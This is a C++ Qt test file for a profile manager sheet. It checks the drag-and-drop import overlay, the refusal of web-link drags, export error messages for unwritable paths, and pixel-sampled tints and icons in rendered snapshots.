TEST_F(ProfileManagerSheetTest, DraggingFilesOverTheSheetShowsTheOverlayAndADropImportsAfterwards) {
    openManager();
    QMimeData files;
    files.setUrls({QUrl::fromLocalFile(QString::fromStdString((folder / "notes.txt").string()))});
    folder.put("notes.txt", "hello");
    // The enter event alone marks the sheet as a drop target and shows the overlay.
    QDragEnterEvent enter(QPoint(10, 10), Qt::CopyAction, &files, Qt::LeftButton, Qt::NoModifier);
    QCoreApplication::sendEvent(sheet, &enter);
    EXPECT_TRUE(sheet->dropTargeted());
    QWidget& overlay = *sheet->findChild<QWidget*>("dropOverlay");
    EXPECT_TRUE(overlay.isVisible());
    // The arrow into its tray stands before the words, in the words' colour.
    const QImage shown = overlay.grab().toImage().convertToFormat(QImage::Format_RGB32);
    QDir().mkpath(FW_UI_SNAPSHOTS_DIR);
    shown.save(FW_UI_SNAPSHOTS_DIR "/profile-drop-overlay.png");
    const QFontMetrics title(Theme::fontTitle());
    const int side = title.height();
    // The symbol and the text are centred together: for example a side of 20 and text 200 wide
    // give 226, so on a 600-wide overlay the symbol starts at x = 300 - 113 = 187.
    const int labelWidth =
        side + 6 + title.horizontalAdvance(QStringLiteral("Drop profile here to import it"));
    const QRect symbol(shown.width() / 2 - labelWidth / 2, shown.height() / 2 - side / 2, side, side);
    // More than ten pixels within 40 of the sky colour inside that square show the arrow is drawn
    // there.
    EXPECT_GT(countPixels(shown, symbol, [](const QColor& c) { return near(c, Theme::sky(), 40); }), 10);
    QDropEvent drop(QPointF(10, 10), Qt::CopyAction, &files, Qt::LeftButton, Qt::NoModifier);
    QCoreApplication::sendEvent(sheet, &drop);
    EXPECT_FALSE(sheet->dropTargeted());
    EXPECT_FALSE(sheet->findChild<QWidget*>("dropOverlay")->isVisible());
    // The drop only ends the drag; the import runs after it, so no dialog opens while the drag is
    // in progress.
    EXPECT_TRUE(dialogs.asked.empty()) << "nothing is asked inside the drag";
    // Settling runs the deferred import, which reports that notes.txt is not a profile.
    settle();
    ASSERT_EQ(dialogs.asked.size(), 1u);
    EXPECT_EQ(dialogs.asked[0].title, "Not a profile");
}

// The drag goes to the widget under the pointer first: the rename field would take a file's address as the
// name, and a drag of web links has nothing to import.
TEST_F(ProfileManagerSheetTest, OnlyFilesShowTheOverlayAndAFileDroppedOnTheRenameFieldIsImported) {
    openManager();
    QMimeData links;
    links.setUrls({QUrl(QStringLiteral("https://example.invalid/x.fwprofile"))});
    // A drag of web links only is refused and is not accepted, so no overlay appears.
    QDragEnterEvent linkEnter(QPoint(10, 10), Qt::CopyAction, &links, Qt::LeftButton, Qt::NoModifier);
    QCoreApplication::sendEvent(sheet, &linkEnter);
    EXPECT_FALSE(sheet->dropTargeted());
    EXPECT_FALSE(linkEnter.isAccepted());

    press("games", "rename");
    auto* field = in<QLineEdit>("games", "renameField");
    ASSERT_NE(field, nullptr);
    folder.put("notes.txt", "hello");
    QMimeData files;
    files.setUrls({QUrl::fromLocalFile(QString::fromStdString((folder / "notes.txt").string()))});
    QDragEnterEvent enter(QPoint(5, 5), Qt::CopyAction, &files, Qt::LeftButton, Qt::NoModifier);
    // The drag is sent to the rename field, which is the widget under the pointer, yet the sheet
    // still takes it.
    QCoreApplication::sendEvent(field, &enter);
    EXPECT_TRUE(sheet->dropTargeted()) << "the sheet takes the drag";
    QDropEvent drop(QPointF(5, 5), Qt::CopyAction, &files, Qt::LeftButton, Qt::NoModifier);
    QCoreApplication::sendEvent(field, &drop);
    // The field keeps its name, so the file's address was not inserted as text.
    EXPECT_EQ(field->text(), QStringLiteral("Games"));
    settle();
    ASSERT_EQ(dialogs.asked.size(), 1u);
    EXPECT_EQ(dialogs.asked[0].title, "Not a profile");
}

TEST_F(ProfileManagerSheetTest, ExportWritesTheStoredProfileAndReportsAPlaceThatCannotBeWritten) {
    openManager();
    const auto target = folder / "exports" / "Work.fwprofile";
    std::filesystem::create_directories(target.parent_path());
    files.answerNext(target);
    press("work", "export");
    // The proposed file name comes from the profile's display name plus the exchange suffix.
    EXPECT_EQ(files.asked.back().panel.proposedName, "Work.fwprofile");
    EXPECT_TRUE(files.asked.back().save);
    EXPECT_TRUE(std::filesystem::exists(target));
    // A successful export shows no dialog, so the first notice checked below must come from the
    // combined export.
    EXPECT_TRUE(dialogs.asked.empty()) << "success shows nothing";

    // Two levels of missing folders: the export does not create them, so the write fails.
    const auto nowhere = folder / "missing" / "deeper" / "Combined.fwprofile";
    files.answerNext(nowhere);
    click("exportCombined");
    EXPECT_EQ(files.asked.back().panel.proposedName, "Combined.fwprofile");
    ASSERT_EQ(dialogs.asked.size(), 1u);
    EXPECT_EQ(dialogs.asked[0].title, "Export failed");
    EXPECT_EQ(dialogs.asked[0].cancel, 0) << "Escape dismisses the notice";
    EXPECT_EQ(dialogs.asked[0].about, sheet);
    // The message names the target, then a blank line, then the system's reason for the failed
    // write.
    EXPECT_EQ(dialogs.asked[0].message, "The profile could not be written to " + nowhere.string() +
                                            ".\n\nCannot write " + nowhere.string() +
                                            ": No such file or directory.")
        << "the reason follows";
    EXPECT_EQ(ids(), (std::vector<std::string>{"work", "games"}));
}

TEST_F(ProfileManagerSheetTest, PictureShowsTheListOnItsCardWithTheEditedAndHighlightedRowsTinted) {
    openManager();
    editor->setHighlightProfileID("games");
    settle();
    const QImage picture = sheet->grab().toImage();
    QDir().mkpath(FW_UI_SNAPSHOTS_DIR);
    picture.save(QStringLiteral(FW_UI_SNAPSHOTS_DIR "/profile-manager.png"));
    // The grab is exactly the sheet's fixed width constant.
    EXPECT_EQ(picture.width(), ProfileManagerSheet::width);
    const auto tintAt = [&](const std::string& id) {
        QWidget* row = rowOf(id);
        // Each row is sampled at its horizontal centre, 3 pixels below its top, which lies on the
        // row's tint.
        const QPoint spot = row->mapTo(sheet, QPoint(row->width() / 2, 3));
        return picture.pixelColor(spot);
    };
    const QColor edited = tintAt("work");
    const QColor highlighted = tintAt("games");
    EXPECT_LT(edited.red(), 255) << "faint sky over the white card";
    // A lower red value over the white card means a stronger tint, so the highlighted row is
    // tinted more deeply than the edited one.
    EXPECT_LT(highlighted.red(), edited.red()) << "the highlight is stronger";
    EXPECT_GT(highlighted.blue(), highlighted.red());
    // The row buttons draw their symbols, a disabled one faintly.
    const auto inked = [&](const char* name) {
        const QWidget* button = in("work", name);
        // Counts pixels darker than lightness 150 inside a button's rectangle, which picks up
        // drawn symbols but not the pale card.
        return countPixels(picture, QRect(button->mapTo(sheet, QPoint()), button->size()),
                           [](const QColor& c) { return c.lightness() < 150; });
    };
    for (const char* name : {"moveDown", "rename", "duplicate", "export", "delete"}) {
        SCOPED_TRACE(name);
        EXPECT_GT(inked(name), 8);
    }
    // Work is first, so its Move Up is disabled and drawn so faintly that no pixel passes the
    // darkness test.
    EXPECT_EQ(inked("moveUp"), 0) << "first: disabled";
}

} // namespace fw
